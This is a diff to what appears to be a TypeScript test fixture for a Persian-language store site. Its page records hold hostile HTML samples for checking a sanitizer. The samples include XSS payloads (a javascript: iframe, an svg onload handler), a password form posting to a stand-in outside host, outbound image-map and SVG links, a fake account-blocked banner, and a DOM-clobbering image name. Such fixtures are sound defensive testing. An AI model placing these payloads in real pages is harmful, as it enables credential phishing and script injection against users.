@@ -12,6 +12,9 @@ export const PAGE_PICTURES: Record<string, string> = {
   'upload/page-terms.svg': 'قوانین خرید',
 };
 
+/** A site outside the store that hostile content tries to send the customer or what they type to. */
+export const OUTSIDE_HOST = 'https://outside.example';
+
 /** Script that records in `window.__hostile` which hostile piece ran; a safe view leaves it unset. */
 const ranMark = (piece: string, scope = 'window'): string =>
   `(${scope}.__hostile = ${scope}.__hostile || []).push('${piece}')`;
@@ -54,6 +57,18 @@ export const PAGES: Record<string, PageRecord> = {
       `<iframe src="javascript:${ranMark('iframe', 'parent')}"></iframe>`,
       `<svg onload="${ranMark('svg')}"><circle r="4" /></svg>`,
       '<p style="text-align: right;">متن عادی پس از کدهای ناامن</p>',
+    ].join('\n'),
+  },
+  navigating: {
+    title: 'صفحه ناوبر',
+    content: [
+      '<p>متن عادی پیش از محتوای ناوبر</p>',
+      `<form action="${OUTSIDE_HOST}/collect" method="post"><input type="password" name="password" /><button type="submit">ارسال فرم</button></form>`,
+      `<img src="/assets/images/image1.png" usemap="#outside" width="120" height="60" alt="نقشه تصویر" /><map name="outside"><area shape="rect" coords="0,0,120,60" href="${OUTSIDE_HOST}/area" alt="ناحیه بیرونی" /></map>`,
+      `<svg width="160" height="40"><a href="${OUTSIDE_HOST}/drawn"><text x="80" y="24" text-anchor="middle">پیوند نقاشی</text></a></svg>`,
+      '<div class="page-splash">حساب شما مسدود شده است</div>',
+      '<img name="androidBridge" src="/assets/images/image2.png" alt="پل اندروید" width="40" height="40" />',
+      '<p>متن عادی پس از محتوای ناوبر</p>',
     ].join('\n'),
   },
 };
